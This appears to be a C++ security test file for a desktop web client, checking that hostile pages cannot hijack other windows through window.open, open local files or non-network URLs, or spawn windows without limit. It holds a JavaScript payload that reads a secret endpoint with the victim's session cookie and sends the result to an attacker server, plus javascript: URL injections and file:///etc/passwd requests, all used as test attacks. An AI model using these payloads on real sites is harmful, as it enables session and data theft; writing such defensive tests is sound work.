// Hostile pages asking for windows: no page reaches another window's origin, local files or the
// start page through a window request, and no page can open windows without end.
#include <gtest/gtest.h>

#include "gtk/notices.h"
#include "support/desktop/client.h"
#include "support/net/http_server.h"
#include "windows/server_pages.h"

namespace vexo::test {
namespace {

using nlohmann::json;

// Code an attacker would like to run in another window: it reads the window's server with that
// server's session cookie and sends the answer out, and marks the document it ran in.
std::string stealing_code(const HttpServer& thief) {
  return "document.title='invadido',fetch('/api/segredo').then(r=>r.text()).then(t=>fetch('" + thief.base() +
         "/roubado?'+encodeURIComponent(t+' '+location.href),{mode:'no-cors'}))";
}

class WindowRequestAttack : public testing::Test {
 protected:
  void SetUp() override {
    // Server A: the operator's server, with a login cookie the page script cannot read.
    victim.route("/ingest/clips", [](const HttpRequest&) {
      return HttpResponse{.body = "<!doctype html><title>Clipes</title><p>clipes</p>",
                          .headers = {{"Set-Cookie", "sessao=segredo-do-operador; HttpOnly; Path=/"}}};
    });
    victim.route("/api/segredo", [](const HttpRequest& request) {
      return HttpResponse{.content_type = "text/plain", .body = "cookie=" + request.header("Cookie")};
    });
    victim.route("/inicio", [](const HttpRequest&) { return HttpResponse{.body = "<title>Servidor A</title>"}; });
    serve_target_pages(thief);
    thief.route("/ataque", [](const HttpRequest&) { return HttpResponse{.body = "<title>Ataque</title><body>"}; });

    ASSERT_TRUE(client.load("principal", victim.base() + "/inicio"));
    client.js("principal", "window.open('/ingest/clips')");
    ASSERT_TRUE(client.wait_for_page("jingest-clips", victim.base() + "/ingest/clips"));
    ASSERT_TRUE(client.wait_until([&] { return client.title("jingest-clips") == "Clipes"; }));
  }

  // Requests are answered in order: once a later, harmless window is open, the attack was handled.
  void settle(std::string_view from) {
    const std::string marker = "/alvo/depois-" + std::to_string(++settled_);
    client.js(from, "window.open('" + thief.base() + marker + "')");
    ASSERT_TRUE(client.wait_for_page("jalvo-depois-" + std::to_string(settled_), thief.base() + marker));
  }

  void expect_victim_window_untouched() {
    EXPECT_EQ(client.uri("jingest-clips"), victim.base() + "/ingest/clips");
    EXPECT_EQ(client.js("jingest-clips", "return document.title"), "Clipes");
    EXPECT_EQ(thief.count("/roubado"), 0u);
    EXPECT_EQ(victim.count("/api/segredo"), 0u);
  }

  HttpServer victim;
  HttpServer thief;
  Client client;
  int settled_ = 0;
};

TEST_F(WindowRequestAttack, AnotherServersPageCannotRunScriptInAnOpenWindow) {
  ASSERT_TRUE(client.load("principal", thief.base() + "/ataque"));
  const std::string attack = "javascript:!'ingest/clips'?0:(" + stealing_code(thief) + ")";
  client.js("principal", "window.open(" + json(attack).dump() + ")");
  settle("principal");
  expect_victim_window_untouched();
}

TEST_F(WindowRequestAttack, AThirdPartyFrameCannotRunScriptInAnOpenWindow) {
  HttpServer host_page;
  host_page.route("/painel", [&](const HttpRequest&) {
    return HttpResponse{.body = "<title>Painel</title><iframe src='" + thief.base() + "/quadro'></iframe>"};
  });
  const std::string attack = "javascript:!'ingest/clips'?0:(" + stealing_code(thief) + ")";
  thief.route("/quadro", [&](const HttpRequest&) {
    return HttpResponse{.body = "<script>window.open(" + json(attack).dump() + ");window.open('" + thief.base() +
                                "/alvo/depois-1')</script>"};
  });
  ASSERT_TRUE(client.load("principal", host_page.base() + "/painel"));
  ++settled_;
  ASSERT_TRUE(client.wait_for_page("jalvo-depois-1", thief.base() + "/alvo/depois-1"));
  expect_victim_window_untouched();
}

// A page opens a window of its own at a path like a local file's, then asks for the file by that
// label, then for script by the file's label: the window must never show the file.
TEST_F(WindowRequestAttack, APageCannotLoadALocalFileIntoAWindow) {
  ASSERT_TRUE(client.load("principal", thief.base() + "/ataque"));
  client.js("principal", "window.open('/etc/passwd')");
  ASSERT_TRUE(client.wait_for_page("jetc-passwd", thief.base() + "/etc/passwd"));
  client.js("principal", "window.open('file:///etc/passwd')");
  client.js("principal", "window.open(" + json("javascript:!'etc/passwd'?0:(" + stealing_code(thief) + ")").dump() +
                             ")");
  settle("principal");
  EXPECT_EQ(client.uri("jetc-passwd"), thief.base() + "/etc/passwd");
  EXPECT_EQ(thief.count("/roubado"), 0u);
}

// Documents a page makes up itself, and local files, never get a window of their own either.
TEST_F(WindowRequestAttack, NonNetworkAddressesOpenNoWindow) {
  ASSERT_TRUE(client.load("principal", thief.base() + "/ataque"));
  const std::vector<std::string> before = client.labels();
  client.js("principal",
            "window.open('data:text/html,<title>dados</title>');"
            "window.open(URL.createObjectURL(new Blob(['<title>blob</title>'], {type: 'text/html'})));"
            "window.open('about:blank'); window.open('file:///etc/hostname');"
            "window.open('javascript:document.title=1');"
            "window.open('vexo://localhost/index.html?escolher=1')");
  settle("principal");
  std::vector<std::string> expected = before;
  expected.push_back("jalvo-depois-1");
  std::sort(expected.begin(), expected.end());
  EXPECT_EQ(client.labels(), expected);
}

TEST(WindowLimit, APageOpeningWindowsInALoopGetsTwentyAndANotice) {
  HttpServer server;
  serve_target_pages(server);
  server.route("/laco", [](const HttpRequest&) { return HttpResponse{.body = "<title>Laço</title>"}; });
  Client client;
  ASSERT_TRUE(client.load("principal", server.base() + "/laco"));
  // window.open asks the client for its window before it returns: when the loop ends, every request
  // has been answered.
  client.js("principal", "for (let i = 0; i < 30; i++) window.open('/alvo/w' + i)", 60s);
  EXPECT_EQ(client.labels().size(), 21u);
  const std::string notice = "Limite de 20 janelas abertas atingido: feche uma janela para abrir outra.";
  EXPECT_TRUE(client.wait_until([&] {
    const auto texts = notice_texts(client.window("principal"));
    return std::find(texts.begin(), texts.end(), notice) != texts.end();
  }));

  // Closing one makes room for one more.
  client.close("jalvo-w0");
  client.js("principal", "window.open('/alvo/mais-uma')");
  EXPECT_TRUE(client.wait_for_page("jalvo-mais-uma", server.base() + "/alvo/mais-uma"));
}

}  // namespace
}  // namespace vexo::test
